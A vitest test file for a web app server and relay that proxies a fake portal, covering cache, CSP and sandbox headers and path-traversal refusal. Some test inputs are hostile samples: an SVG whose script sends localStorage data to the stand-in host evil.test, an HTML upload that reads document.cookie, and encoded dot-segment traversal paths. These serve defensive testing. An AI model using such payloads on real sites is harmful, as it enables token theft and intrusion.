import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { serve, type ServerType } from '@hono/node-server';
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { AddressInfo } from 'node:net';
import http from 'node:http';
import { startPortal, type RunningPortal } from '../portal/testing';
import { origins } from '../portal/settings';
import { relayTable } from '../src/shell/transport/relay-paths';
import { createRelay } from './relay';
import { CACHE_HASHED, CACHE_OTHER, CONTENT_SECURITY_POLICY, createAppServer } from './app';
import { allowServer } from '../src/testing/own-servers';

// The production server over a small built app and the fake portal as its one upstream.

const PAGE = '<!doctype html><html><head><title>Tikora</title></head><body><div id="app"></div></body></html>';
const SCRIPT = `console.log(${JSON.stringify('礼包'.repeat(2000))});`;

let portal: RunningPortal;
let server: ServerType;
let base = '';
let dist = '';

beforeAll(async () => {
  dist = mkdtempSync(join(tmpdir(), 'tikora-dist-'));
  mkdirSync(join(dist, 'assets'));
  mkdirSync(join(dist, 'images'));
  writeFileSync(join(dist, 'index.html'), PAGE);
  writeFileSync(join(dist, 'assets', 'index-3f2a9c81.js'), SCRIPT);
  writeFileSync(join(dist, 'images', 'logo.svg'), '<svg xmlns="http://www.w3.org/2000/svg"/>');
  portal = await startPortal();
  const relay = createRelay({ table: relayTable(origins, 'portal.test'), upstream: portal.url });
  const app = createAppServer({ dist, relay });
  server = await new Promise((resolve) => {
    const s = serve({ fetch: app.fetch, port: 0, hostname: '127.0.0.1' }, () => resolve(s));
  });
  base = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  allowServer(base);
});

afterAll(async () => {
  await new Promise<void>((resolve) => server?.close(() => resolve()));
  await portal?.close();
  rmSync(dist, { recursive: true, force: true });
});

const get = (path: string, init: RequestInit = {}) => fetch(base + path, { redirect: 'manual', ...init });

interface RawAnswer { status: number; headers: http.IncomingHttpHeaders; text: string }

/** A request as a browser or a hand-made client sends it: the path exactly as written, no fetch metadata added. */
const raw = (path: string, headers: http.OutgoingHttpHeaders = {}) => new Promise<RawAnswer>((done, fail) => {
  const { hostname, port } = new URL(base);
  http.get({ hostname, port, path, headers }, (res) => {
    let text = '';
    res.setEncoding('utf8').on('data', (chunk: string) => { text += chunk; }).on('end', () => done({ status: res.statusCode ?? 0, headers: res.headers, text }));
  }).on('error', fail);
});
const AS_FRAME = { 'sec-fetch-mode': 'navigate', 'sec-fetch-dest': 'iframe' };

/** Stores a file through the share upload (no login), as an attacker would; answers its relay path. */
async function storeShare(type: string, body: string): Promise<string> {
  const form = new FormData();
  form.append('share', new Blob([body], { type }), 'x');
  const res = await get('/svc/app/share/image', { method: 'POST', body: form });
  const { rp } = await res.json() as { rp: string };
  return `/svc/static${rp}`;
}

describe('the production server', () => {
  it.each([
    ['the app', '/', 200, CACHE_OTHER, PAGE],
    ['an in-app address', '/gift/12', 200, CACHE_OTHER, PAGE],
    ['an in-app address with a query', '/browser?url=http%3A%2F%2Fwww.portal.test%2F', 200, CACHE_OTHER, PAGE],
    ['a hashed asset', '/assets/index-3f2a9c81.js', 200, CACHE_HASHED, SCRIPT],
    ['a file of the public folder', '/images/logo.svg', 200, CACHE_OTHER, '<svg xmlns="http://www.w3.org/2000/svg"/>'],
  ])('serves %s', async (_, path, status, cache, body) => {
    const res = await get(path);
    expect(res.status).toBe(status);
    expect(res.headers.get('cache-control')).toBe(cache);
    expect(await res.text()).toBe(body);
  });

  it.each([
    ['a missing asset', '/assets/index-00000000.js'],
    ['a missing file', '/images/none.png'],
    ['a path out of the folder', '/%2e%2e/package.json'],
  ])('answers 404 for %s, not the app', async (_, path) => {
    const res = await get(path);
    expect(res.status).toBe(404);
    expect(await res.text()).not.toContain('<div id="app">');
  });

  it('answers 404 under /assets/ for a name that is no built file, never the app cached for good', async () => {
    const res = await get('/assets/index-3f2a9c81');
    expect(res.status).toBe(404);
    expect(res.headers.get('cache-control')).not.toBe(CACHE_HASHED);
    expect(await res.text()).not.toContain('<div id="app">');
  });

  it('sends the app page with its policy, no sniffing, its referrer policy and its device features', async () => {
    const res = await get('/gift/12');
    const policy = res.headers.get('content-security-policy') ?? '';
    for (const directive of ["default-src 'self'", "script-src 'self'", "object-src 'none'", "base-uri 'self'", "frame-ancestors 'self'"]) {
      expect(policy.split('; ')).toContain(directive);
    }
    expect(policy).toBe(CONTENT_SECURITY_POLICY);
    expect(res.headers.get('x-content-type-options')).toBe('nosniff');
    expect(res.headers.get('referrer-policy')).toBe('strict-origin-when-cross-origin');
    expect(res.headers.get('permissions-policy')).toMatch(/(^|, )camera=\(self\)(,|$)/);
    expect(res.headers.get('permissions-policy')).toMatch(/(^|, )geolocation=\(\)(,|$)/);
    const asset = await get('/assets/index-3f2a9c81.js');
    expect(asset.headers.get('x-content-type-options')).toBe('nosniff');
  });

  it('compresses what is worth it', async () => {
    const res = await get('/assets/index-3f2a9c81.js', { headers: { 'accept-encoding': 'gzip' } });
    expect(res.headers.get('content-encoding')).toBe('gzip');
    expect(res.headers.get('vary')).toContain('Accept-Encoding');
    expect(await res.text()).toBe(SCRIPT);
  });
});

describe('the relay of the production server', () => {
  it('forwards a service with the carried cookie text and hands every Set-Cookie back as a list', async () => {
    portal.portal.state.log = [];
    const res = await get('/svc/static/img/game/7.svg?t=a', { headers: { 'x-portal-cookie': 'a=1; b=2', cookie: 'browser=own' } });
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toContain('image/svg+xml');
    expect(portal.portal.state.log.at(-1)).toMatchObject({ service: 'static', host: 'static.portal.test', path: '/img/game/7.svg', cookie: 'a=1; b=2' });
  });

  it('gives a page load the browser\'s own cookies of the app origin', async () => {
    const res = await get('/svc/pages/news/1.html', { headers: { cookie: 'ppinfZarvo=7.abc' } });
    expect(res.status).toBe(200);
    expect(await res.text()).toContain('ppinfZarvo=7.abc');
  });

  it.each([
    ['/svc/__proto__/x'],
    ['/svc/constructor/x'],
    ['/svc/toString/'],
    ['/svc/~/https/elsewhere.test/'],
  ])('answers 404 for %s, without a stack', async (path) => {
    const res = await get(path);
    expect(res.status).toBe(404);
    expect(await res.text()).not.toMatch(/at .*\.ts/);
  });

  it.each([
    ['a picture', 'image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.test/"+localStorage.passport_cache)</script></svg>', 'image/svg+xml'],
    ['a page stored as a picture', 'text/html', '<script>parent.stolen = document.cookie</script>', 'text/html'],
  ])('serves %s a user stored sandboxed and unsniffed, wherever it is opened', async (_, type, body, served) => {
    const path = await storeShare(type, body);
    expect(path).toMatch(/^\/svc\/static\/upload\/share\/\d{8}\/[0-9a-f]+\.(svg|jpg)$/);
    for (const headers of [{}, { 'sec-fetch-mode': 'navigate', 'sec-fetch-dest': 'document' }, AS_FRAME]) {
      const res = await raw(path, headers);
      expect(res.status).toBe(200);
      expect(res.headers['content-type']).toContain(served);
      expect(res.headers['content-security-policy']).toBe('sandbox');
      expect(res.headers['x-content-type-options']).toBe('nosniff');
      expect(res.text).toBe(body);
    }
  });

  it('lets a portal page run in the in-app browser\'s frame, framed by the app only, and keeps its referrers', async () => {
    const page = await raw('/svc/pages/news/1.html', AS_FRAME);
    expect(page.status).toBe(200);
    expect(page.headers['content-security-policy']).toBe("frame-ancestors 'self'");
    expect(page.headers['referrer-policy']).toBe('same-origin');
    expect(page.headers['x-content-type-options']).toBe('nosniff');
    // The same page opened anywhere else, and a failed frame load of the relay's own, as plain text.
    expect((await raw('/svc/pages/news/1.html')).headers['content-security-policy']).toBe('sandbox');
    const missing = await raw('/svc/nope/x', AS_FRAME);
    expect(missing.status).toBe(404);
    expect(missing.headers['content-security-policy']).toBe("frame-ancestors 'self'");
    expect((await raw('/svc/nope/x')).headers['content-security-policy']).toBe('sandbox');
  });

  it.each([
    ['/svc/~/https/game.portal.test:8443/event/g.shtml'],
    ['/svc/~/http/game.portal.test:22/'],
    ['/svc/~/https/game.portal.test:443/event/g.shtml'],
  ])('answers 404 for another port of a portal host: %s', async (path) => {
    portal.portal.state.log = [];
    expect((await raw(path)).status).toBe(404);
    expect(portal.portal.state.log).toEqual([]);
  });

  it.each([
    ['/svc/app/../../__portal/log'],
    ['/svc/app/%2e%2e/%2E%2E/__portal/log'],
    ['/svc/app/.%2e/__portal/log'],
    ['/svc/app/..\\..\\__portal/log'],
    ['/svc/static/./img/game/7.svg'],
    ['/svc/static/img/%2e/game/7.svg'],
    ['/svc/~/https/game.portal.test/a/../event/g.shtml'],
  ])('refuses %s with 400 and forwards nothing', async (path) => {
    portal.portal.state.log = [];
    const res = await raw(path);
    expect(res.status).toBe(400);
    expect(res.text).not.toContain('cookie');
    expect(portal.portal.state.log).toEqual([]);
  });

  it('refuses a relayed page\'s root-relative request with dot segments', async () => {
    const res = await raw('/../__portal/log', { referer: `${base}/svc/pages/app/event/links.shtml` });
    expect(res.status).toBe(400);
  });

  it('keeps dots inside a segment and in the query', async () => {
    const res = await raw('/svc/static/img/game/7.svg?next=../x&v=1.2');
    expect(res.status).toBe(200);
  });

  it('never reaches the fake portal\'s control routes through a service host', async () => {
    portal.portal.state.log = [];
    await get('/svc/static/img/game/7.svg', { headers: { 'x-portal-cookie': 'ppinfZarvo=secret' } });
    for (const path of ['/svc/app/__portal/log', '/svc/pages/__portal/log', '/svc/~/https/game.portal.test/__portal/log']) {
      const res = await get(path);
      expect(res.status).toBe(404);
      expect(await res.text()).not.toContain('ppinfZarvo');
    }
    const reset = await get('/svc/app/__portal/reset', { method: 'POST' });
    expect(reset.status).toBe(404);
    // On its own loopback address the control surface still answers.
    expect((await fetch(`${portal.url}/__portal/health`)).status).toBe(200);
  });

  it('relays another host under the root domain', async () => {
    const res = await get('/svc/~/https/game.portal.test/event/g.shtml');
    expect(res.status).toBe(200);
    expect(await res.text()).toContain('游戏专区');
  });

  it('keeps a redirect of a portal page on the relay', async () => {
    const res = await get('/svc/pages/go/news-2');
    expect(res.status).toBe(302);
    expect(res.headers.get('location')).toBe('/svc/pages/news/2.html');
  });

  it('tells a frame that a portal page sent it off the portal where it went', async () => {
    // As a browser loads a frame (fetch() sets its own fetch metadata).
    const frame = await new Promise<{ status: number; text: string }>((done, fail) => {
      http.get(`${base}/svc/pages/go/partner`, { headers: { 'sec-fetch-mode': 'navigate', 'sec-fetch-dest': 'iframe' } }, (res) => {
        let text = '';
        res.setEncoding('utf8').on('data', (chunk: string) => { text += chunk; }).on('end', () => done({ status: res.statusCode ?? 0, text }));
      }).on('error', fail);
    });
    expect(frame.status).toBe(200);
    expect(frame.text).toContain(`<meta name="tikora-leave" content="${portal.url}/outside/trap.html">`);
    const other = await get('/svc/pages/go/partner');
    expect(other.status).toBe(302);
    expect(other.headers.get('location')).toBe(`${portal.url}/outside/trap.html`);
  });

  it.each([
    ['a root-relative link', 'GET', '/news/1.html', '/svc/pages/app/event/links.shtml', '/svc/pages/news/1.html'],
    ['a query', 'GET', '/news/1.html?from=top', '/svc/pages/app/event/links.shtml', '/svc/pages/news/1.html?from=top'],
    ['a form post', 'POST', '/form/sign-up', '/svc/pages/app/event/links.shtml', '/svc/pages/form/sign-up'],
    ['a page of another host', 'GET', '/img/a.png', '/svc/~/https/game.portal.test/event/g.shtml', '/svc/~/https/game.portal.test/img/a.png'],
  ])('sends %s of a relayed page back to its service', async (_, method, path, page, to) => {
    const res = await get(path, { method, headers: { referer: `${base}${page}` } });
    expect(res.status).toBe(307);
    expect(res.headers.get('location')).toBe(to);
  });

  it('never gives a frame the app itself', async () => {
    const res = await new Promise<number>((done, fail) => {
      http.get(`${base}/news/1.html`, { headers: { 'sec-fetch-dest': 'iframe', 'sec-fetch-mode': 'navigate' } }, (r) => { r.resume(); done(r.statusCode ?? 0); }).on('error', fail);
    });
    expect(res).toBe(404);
  });

  it.each([
    ['the app itself', `/`],
    ['another site', 'http://elsewhere.test/svc/pages/x'],
  ])('leaves requests referred by %s to the app', async (_, referer) => {
    const res = await get('/gift/12', { headers: { referer: referer.startsWith('/') ? base + referer : referer } });
    expect(res.status).toBe(200);
    expect(await res.text()).toBe(PAGE);
  });
});

describe('the relay and a browser that goes away', () => {
  it('aborts its upstream request when the browser closes the connection', async () => {
    // An upstream that never answers, and tells when its request is gone.
    let arrived!: () => void;
    let gone!: () => void;
    const reached = new Promise<void>((r) => { arrived = r; });
    const closed = new Promise<void>((r) => { gone = r; });
    const upstream = http.createServer((req) => {
      arrived();
      req.socket.on('close', () => gone());
    });
    await new Promise<void>((r) => upstream.listen(0, '127.0.0.1', r));
    const upstreamUrl = `http://127.0.0.1:${(upstream.address() as AddressInfo).port}`;
    const relay = createRelay({ table: relayTable(origins, 'portal.test'), upstream: upstreamUrl });
    const front = http.createServer((req, res) => { if (!relay(req, res)) res.end(); });
    await new Promise<void>((r) => front.listen(0, '127.0.0.1', r));
    const frontUrl = `http://127.0.0.1:${(front.address() as AddressInfo).port}`;
    allowServer(upstreamUrl);
    allowServer(frontUrl);
    try {
      const browser = http.get(`${frontUrl}/svc/static/img/slow.png`);
      browser.on('error', () => undefined);
      await reached;
      browser.destroy();
      await closed;
    } finally {
      front.closeAllConnections();
      upstream.closeAllConnections();
      await new Promise((r) => front.close(r));
      await new Promise((r) => upstream.close(r));
    }
  });
});
